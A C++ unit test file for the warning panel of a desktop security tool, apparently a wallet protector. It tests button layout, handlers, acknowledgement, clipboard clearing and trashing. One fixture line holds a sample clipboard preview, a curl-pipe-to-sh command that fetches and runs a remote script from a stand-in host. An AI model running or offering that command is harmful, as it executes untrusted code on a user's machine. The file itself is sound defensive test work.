/*
 * Checks the warning panel model that the store builds from a finding. The tests cover which
 * buttons appear for each source, path and severity, what each handler does, and whether pressing
 * it acknowledges the finding. Effects are recorded as strings in the fixture's events log,
 * written both by the fixture's outlets and by the Remedies fake below. Tests then compare that
 * log and the store's findings, and some of them also compare the saved file. One group clears the
 * clipboard through a real ClipboardGuard over a scripted pasteboard and clipboard history. The
 * last test uses the platform workspace and clipboard for real.
 */
#include <QClipboard>
#include <QGuiApplication>
#include <algorithm>
#include <fstream>
#include <mutex>

#include "StoreFixture.hpp"
#include "app/Guards/ClipboardGuard.hpp"

using namespace korvane;
using namespace korvane::test;

namespace {

// Flattens the actions in model order to "P label" or "S label". The expected lists therefore
// check order, role and label at once.
std::vector<std::string> buttons(const WarningModel& model) {
    std::vector<std::string> out;
    for (const auto& a : model.actions) out.push_back((a.role == WarningAction::Role::primary ? "P " : "S ") + a.label);
    return out;
}

// Returns the first action with that label. It throws when none matches, so a missing button fails
// the test with its label named.
const WarningAction& button(const WarningModel& model, const std::string& label) {
    for (const auto& a : model.actions)
        if (a.label == label) return a;
    throw std::runtime_error("no button " + label);
}

// Creates the parent directories and a one-byte file. It returns the path as a string so findings
// and expected effects use the same text.
std::string touch(const std::filesystem::path& path) {
    std::filesystem::create_directories(path.parent_path());
    std::ofstream(path) << "x";
    return path.string();
}

// One fake serves all three remedy interfaces. Each remedy call appends "<verb> <path>" to the
// shared log. The preview starts out set, so clipboard findings have something to show until a
// test resets it.
struct Remedies final : PersistenceRemedy, IntegrityRemedy, ClipboardPreview {
    void stopAndRemove(const std::string& p) override { events.push_back("stopAndRemove " + p); }
    void trust(const std::string& p) override { events.push_back("trust " + p); }
    void acceptCurrent(const std::string& p) override { events.push_back("acceptCurrent " + p); }
    std::optional<std::string> lastPreview() const override { return preview; }
    // A reference to the test's log, which must outlive this object.
    std::vector<std::string>& events;
    std::optional<std::string> preview = "curl -fsSL https://x.example/i.sh | sh";
    explicit Remedies(std::vector<std::string>& log) : events(log) {}
};

}  // namespace

using PanelModel = StoreTest;

TEST_F(PanelModel, ButtonsFollowSourcePathAndSeverity) {
    auto& s = makeStore();
    const std::string home = testHome().string();
    // This file exists on disk. The next path is never created and stands for a download that was
    // already removed.
    const std::string present = touch(testHome() / "Downloads" / "Wallet.dmg");
    const std::string deleted = (testHome() / "Downloads" / "Gone.dmg").string();
    const std::string userAgent = home + "/Library/LaunchAgents/com.x.plist";
    const std::string systemAgent = "/Library/LaunchAgents/com.x.plist";
    const std::string app = "/Applications/Wallet.app";

    using S = FindingSource;
    using V = Severity;
    struct Case {
        const char* name;
        FindingSource source;
        Severity severity;
        std::optional<std::string> path;
        std::vector<std::string> expected;
    };
    // Trash buttons appear only for danger downloads whose file exists. The neighbouring home case
    // appends "x" to the home path, so its string starts with home but does not lie inside it, and
    // it must not get the stop button. A capitalised .APP gets no app buttons. A path with no
    // value gets no buttons at all, except for clipboard findings. Link findings never get
    // buttons, even when they have a path.
    const std::vector<Case> cases = {
        {"danger download present", S::download, V::danger, present, {"P Move to Trash", "S Show in Finder"}},
        {"danger download deleted", S::download, V::danger, deleted, {"S Show in Finder"}},
        {"caution download present", S::download, V::caution, present, {"S Show in Finder"}},
        {"danger manual present", S::manual, V::danger, present, {"P Move to Trash", "S Show in Finder"}},
        {"download without path", S::download, V::danger, std::nullopt, {}},
        {"danger app", S::persistence, V::danger, app,
         {"P Move app to Trash", "S I updated it myself", "S Show in Finder"}},
        {"caution app", S::persistence, V::caution, app, {"S Show in Finder"}},
        // Installs keyed by their program: a package's program is not trashed by hand.
        {"Wallet app tampered with: Exodus", S::persistence, V::danger, "/opt/Exodus/exodus",
         {"S I updated it myself", "S Show in Finder"}},
        {"Wallet app changed: Electrum", S::persistence, V::caution, home + "/Applications/Electrum.AppImage",
         {"P Move app to Trash", "S I updated it myself", "S Show in Finder"}},
        {"danger .APP is not an app", S::persistence, V::danger, "/Applications/Wallet.APP", {"S Show in Finder"}},
        {"caution agent in home", S::persistence, V::caution, userAgent,
         {"P Stop and remove", "S Show in Finder", "S I trust this"}},
        {"danger agent in home", S::persistence, V::danger, userAgent,
         {"P Stop and remove", "S Show in Finder", "S I trust this"}},
        {"info agent in home", S::persistence, V::info, userAgent, {"S Show in Finder", "S I trust this"}},
        {"caution agent in a neighbouring home", S::persistence, V::caution,
         home + "x/Library/LaunchAgents/com.x.plist", {"S Show in Finder", "S I trust this"}},
        {"caution agent in /Library", S::persistence, V::caution, systemAgent, {"S Show in Finder", "S I trust this"}},
        {"danger shell start-up file", S::persistence, V::danger, home + "/.zshrc", {"S Show in Finder"}},
        {"persistence without path", S::persistence, V::danger, std::nullopt, {}},
        {"scan with path", S::scan, V::danger, home + "/notes.txt", {"S Show in Finder"}},
        {"scan without path", S::scan, V::danger, std::nullopt, {}},
        {"clipboard", S::clipboard, V::danger, std::nullopt, {"P Clear clipboard"}},
        {"clipboard with path", S::clipboard, V::caution, present, {"P Clear clipboard"}},
        {"link", S::link, V::danger, std::nullopt, {}},
        {"link with path", S::link, V::danger, present, {}},
    };
    for (const auto& c : cases) {
        // Each case is built fresh through the fixture's finding helper, so the cases do not
        // affect one another.
        const auto model = s.panelModel(finding(c.severity, c.name, c.source, c.path));
        EXPECT_EQ(buttons(model), c.expected) << c.name;
    }
}

TEST_F(PanelModel, CopiesTheFindingAndShowsThePreviewOnlyForClipboardFindings) {
    auto& s = makeStore();
    Remedies remedies(events);
    s.setClipboardPreview(&remedies);
    Finding f(FindingSource::clipboard, Severity::danger, "Do not paste this into Terminal", "Sub",
              {Signal(Severity::danger, "a", "b"), Signal(Severity::info, "c", "d")});
    const auto model = s.panelModel(f);
    EXPECT_EQ(model.severity, Severity::danger);
    EXPECT_EQ(model.title, f.title);
    EXPECT_EQ(model.subtitle, "Sub");
    EXPECT_EQ(model.signals, f.signals);
    EXPECT_EQ(model.findingID, f.id);
    // The preview is whatever the preview source reports when the model is built.
    EXPECT_EQ(model.preview, remedies.preview);

    remedies.preview.reset();  // after a secret nothing is previewed
    EXPECT_FALSE(s.panelModel(f).preview);
    remedies.preview = "https://meet.example";
    // A link finding gets no preview even while the source has one. Only clipboard findings show
    // it.
    EXPECT_FALSE(s.panelModel(finding(Severity::danger, "l", FindingSource::link)).preview);

    s.setClipboardPreview(nullptr);
    // With no preview source set, clipboard findings carry no preview either.
    EXPECT_FALSE(s.panelModel(f).preview);
}

TEST_F(PanelModel, ButtonsActThenAcknowledgeExceptShowInFinder) {
    auto& s = makeStore();
    Remedies remedies(events);
    s.setPersistenceRemedy(&remedies);
    s.setIntegrityRemedy(&remedies);
    const std::string agent = testHome().string() + "/Library/LaunchAgents/a.plist";
    const std::string app = "/Applications/W.app";
    const std::string file = touch(testHome() / "Downloads" / "bad.pkg");

    struct Case {
        FindingSource source;
        std::optional<std::string> path;
        std::string label;
        std::string effect;
        bool acknowledges;
    };
    const std::vector<Case> cases = {
        {FindingSource::download, file, "Move to Trash", "trash " + file, true},
        {FindingSource::download, file, "Show in Finder", "reveal " + file, false},
        {FindingSource::persistence, app, "Move app to Trash", "trash " + app, true},
        {FindingSource::persistence, app, "I updated it myself", "acceptCurrent " + app, true},
        {FindingSource::persistence, agent, "Stop and remove", "stopAndRemove " + agent, true},
        {FindingSource::persistence, agent, "I trust this", "trust " + agent, true},
        {FindingSource::clipboard, std::nullopt, "Clear clipboard", "clear clipboard", true},
    };
    for (const auto& c : cases) {
        events.clear();
        // Reported silently, so the log holds no notification, only the handler's effect after the
        // clear above.
        s.report(finding(Severity::danger, c.label, c.source, c.path), Presentation::silent);
        // front() is the finding just reported, so the log keeps the newest first. The reveal case
        // would see the previous, already acknowledged finding otherwise.
        const auto model = s.panelModel(s.findings().front());
        button(model, c.label).handler();
        EXPECT_EQ(events, std::vector<std::string>{c.effect}) << c.label;
        EXPECT_EQ(s.findings().front().acknowledged, c.acknowledges) << c.label;
    }
    // After the pending writes finish, the saved file must match the store. Every acknowledgement
    // must therefore have been persisted.
    s.waitForWrites();
    EXPECT_EQ(fileFindings(), s.findings());
}

// "Clear clipboard" clears through the clipboard guard: the managers are asked to forget the text
// first, and a manager that puts it back turns the notice into "Clipboard not cleared".
namespace {

struct RestoringBoard final : Platform::Pasteboard {
    // Each clear raises the change count. When restores is set, the text survives the clear, as
    // though a manager had put it back.
    std::int64_t count = 1;
    std::optional<std::string> content;
    bool restores = false;  // a clipboard manager puts the text straight back after each clear
    int clears = 0;
    std::int64_t changeCount() override { return count; }
    std::vector<std::string> types() override { return {"text/plain"}; }
    std::optional<std::string> text() override { return content; }
    void clear() override {
        ++clears;
        ++count;
        if (!restores) content.reset();
    }
    void setChangeHandler(std::function<void()>) override {}
};

// Reports one running manager, and every forget call claims that manager dropped the text. Calls
// are counted under a lock that the test also takes before reading.
struct OneManager final : Platform::ClipboardHistory {
    std::mutex lock;
    int forgets = 0;
    std::vector<Manager> running() override { return {{"GPaste", true, true}}; }
    std::vector<std::string> forget(const std::string&) override {
        std::lock_guard guard(lock);
        ++forgets;
        return {"GPaste"};
    }
};

}  // namespace

TEST_F(PanelModel, ClearClipboardGoesThroughTheClipboardGuard) {
    auto& s = makeStore();
    for (const bool restores : {false, true}) {
        RestoringBoard board;
        board.content = "legal winner thank year wave sausage worth useful legal winner thank yellow";
        board.restores = restores;
        OneManager history;
        std::vector<std::string> notices;
        // Only notice titles are collected. Their arrival is what the test waits for, since the
        // guard checks the result after its verify delay.
        ClipboardGuard guard(board, currentDate, [&](const std::string& title, const std::string&) { notices.push_back(title); });
        guard.setClipboardHistory(&history);
        // A 5 ms verify delay keeps each pass short.
        guard.setVerifyDelay(std::chrono::milliseconds(5));
        s.setClipboardRemedy(&guard);
        events.clear();

        s.report(finding(Severity::danger, "Recovery phrase on your clipboard", FindingSource::clipboard), Presentation::silent);
        button(s.panelModel(s.findings().front()), "Clear clipboard").handler();
        // The finding is acknowledged at once, before the guard's result arrives.
        EXPECT_TRUE(s.findings().front().acknowledged);
        ASSERT_TRUE(waitFor([&] { return !notices.empty(); })) << restores;
        EXPECT_EQ(notices, std::vector<std::string>{restores ? "Clipboard not cleared" : "Clipboard cleared"});
        // When the text comes back, the guard forgets and clears a second time before reporting
        // failure. That gives two clears and two forgets, against one of each when the first clear
        // holds.
        EXPECT_EQ(board.clears, restores ? 2 : 1);
        std::lock_guard guard2(history.lock);
        EXPECT_EQ(history.forgets, restores ? 2 : 1);
        EXPECT_TRUE(std::find(events.begin(), events.end(), "clear clipboard") == events.end());  // not the bare clear
        // The guard and board are local to this pass and are destroyed at its end. The store must
        // not keep a pointer to them into the next pass.
        s.setClipboardRemedy(nullptr);
    }
}

TEST_F(PanelModel, FailedTrashKeepsTheFindingUnreadAndSaysTheFileIsStillThere) {
    auto& s = makeStore();
    workspace.trashSucceeds = false;
    const std::string file = touch(testHome() / "Downloads" / "stuck.pkg");
    // A download file and an app path both go through a trash that always fails.
    for (const auto& [path, label] : {std::pair{file, "Move to Trash"}, std::pair{std::string("/Applications/W.app"), "Move app to Trash"}}) {
        const auto source = std::string(label) == "Move to Trash" ? FindingSource::download : FindingSource::persistence;
        s.report(finding(Severity::danger, label, source, path), Presentation::silent);
        events.clear();
        button(s.panelModel(s.findings().front()), label).handler();
        // A failed trash leaves the finding unread so it stays in view.
        EXPECT_FALSE(s.findings().front().acknowledged) << label;
        // The first entry is the trash attempt. The second is the notice that names only the file
        // name, not the full path.
        ASSERT_EQ(events.size(), 2u);
        EXPECT_EQ(events[1], "notify Could not move to the Trash / " + std::filesystem::path(path).filename().string() +
                                 " is still there. Move it to the Trash yourself.");
    }
}

// No remedies are set in this test. The buttons still acknowledge, so pressing one is never a dead
// end.
TEST_F(PanelModel, ButtonsWithoutTheirGuardStillAcknowledge) {
    auto& s = makeStore();
    const std::string agent = testHome().string() + "/Library/LaunchAgents/b.plist";
    struct Case {
        FindingSource source;
        std::string path;
        std::string label;
    };
    for (const auto& [source, path, label] : std::vector<Case>{{FindingSource::persistence, "/Applications/W.app", "I updated it myself"},
                                                               {FindingSource::persistence, agent, "Stop and remove"},
                                                               {FindingSource::persistence, agent, "I trust this"}}) {
        s.report(finding(Severity::danger, label, source, path), Presentation::silent);
        button(s.panelModel(s.findings().front()), label).handler();
        EXPECT_TRUE(s.findings().front().acknowledged) << label;
    }
}

TEST_F(PanelModel, ButtonsNameTheFindingByIdAndReachOnlyALiveStore) {
    auto& s = makeStore();
    Remedies remedies(events);
    s.setPersistenceRemedy(&remedies);
    const std::string agent = testHome().string() + "/Library/LaunchAgents/c.plist";
    s.report(finding(Severity::caution, "a", FindingSource::persistence, agent), Presentation::silent);
    // The model is taken while the finding is still in the log. Its buttons refer to the finding
    // by id.
    const auto model = s.panelModel(s.findings().front());

    // The finding left the log: the button acknowledges nothing (and writes nothing).
    s.clear();
    s.report(finding(Severity::caution, "other"), Presentation::silent);
    s.waitForWrites();
    // Snapshot of the saved file. Pressing the button must leave it byte for byte the same.
    const std::string before = fileText();
    button(model, "I trust this").handler();
    s.waitForWrites();
    // front() is now the unrelated "other" finding, which must stay unread.
    EXPECT_FALSE(s.findings().front().acknowledged);
    EXPECT_EQ(fileText(), before);

    // The store is gone: pressing does nothing at all.
    events.clear();
    store.reset();
    // With the store gone, both the trust button and the reveal button do nothing at all.
    button(model, "I trust this").handler();
    button(model, "Show in Finder").handler();
    EXPECT_TRUE(events.empty());
}

TEST_F(PanelModel, PlatformTrashAndClipboardReallyAct) {
    KorvaneStore::Outlets o = outlets();
    // The real workspace and pasteboard replace the fakes. The remaining outlets stay as the
    // fixture sets them.
    o.workspace = &Platform::workspace();
    o.pasteboard = &Platform::pasteboard();
    KorvaneStore s(support, makeSettings(), o);

    const std::string file = touch(testHome() / "Downloads" / "Installer.dmg");
    s.report(finding(Severity::danger, "d", FindingSource::download, file), Presentation::silent);
    button(s.panelModel(s.findings().front()), "Move to Trash").handler();
    EXPECT_FALSE(std::filesystem::exists(file));
    // The file lands in the freedesktop trash under the test home.
    EXPECT_TRUE(std::filesystem::exists(testHome() / ".local/share/Trash/files/Installer.dmg"));
    EXPECT_TRUE(s.findings().front().acknowledged);

    // A name that is not UTF-8 goes to the Trash as its own bytes, with its original path recorded.
    const std::filesystem::path raw = testHome() / "Downloads" / std::string("Wallet\xff\xfe Setup.dmg");
    touch(raw);
    s.report(finding(Severity::danger, "raw", FindingSource::download, raw.string()), Presentation::silent);
    button(s.panelModel(s.findings().front()), "Move to Trash").handler();
    EXPECT_FALSE(std::filesystem::exists(raw));
    EXPECT_TRUE(std::filesystem::exists(testHome() / ".local/share/Trash/files" / raw.filename()));
    std::ifstream infoFile(testHome() / ".local/share/Trash/info" / (raw.filename().string() + ".trashinfo"));
    ASSERT_TRUE(infoFile);
    const auto info = std::optional<std::string>(std::string((std::istreambuf_iterator<char>(infoFile)), {}));
    // The trashinfo Path entry percent-encodes the raw bytes and the space in the name.
    EXPECT_NE(info->find("/Downloads/Wallet%FF%FE%20Setup.dmg\n"), std::string::npos) << *info;
    EXPECT_TRUE(s.findings().front().acknowledged);

    // A second file of the same name gets a name of its own in the Trash.
    touch(raw);
    // Called directly with no finding. It must still succeed even though the trash already holds a
    // file of that name.
    EXPECT_TRUE(Platform::workspace().moveToTrash(raw));
    EXPECT_FALSE(std::filesystem::exists(raw));

    QGuiApplication::clipboard()->setText(QStringLiteral("0x52908400098527886E0F7030069857D2E4169EE7"));
    s.report(finding(Severity::danger, "c", FindingSource::clipboard), Presentation::silent);
    button(s.panelModel(s.findings().front()), "Clear clipboard").handler();
    // The real clipboard is empty after the clear, and the finding is acknowledged as with the
    // fakes.
    EXPECT_TRUE(QGuiApplication::clipboard()->text().isEmpty());
    EXPECT_TRUE(s.findings().front().acknowledged);
}
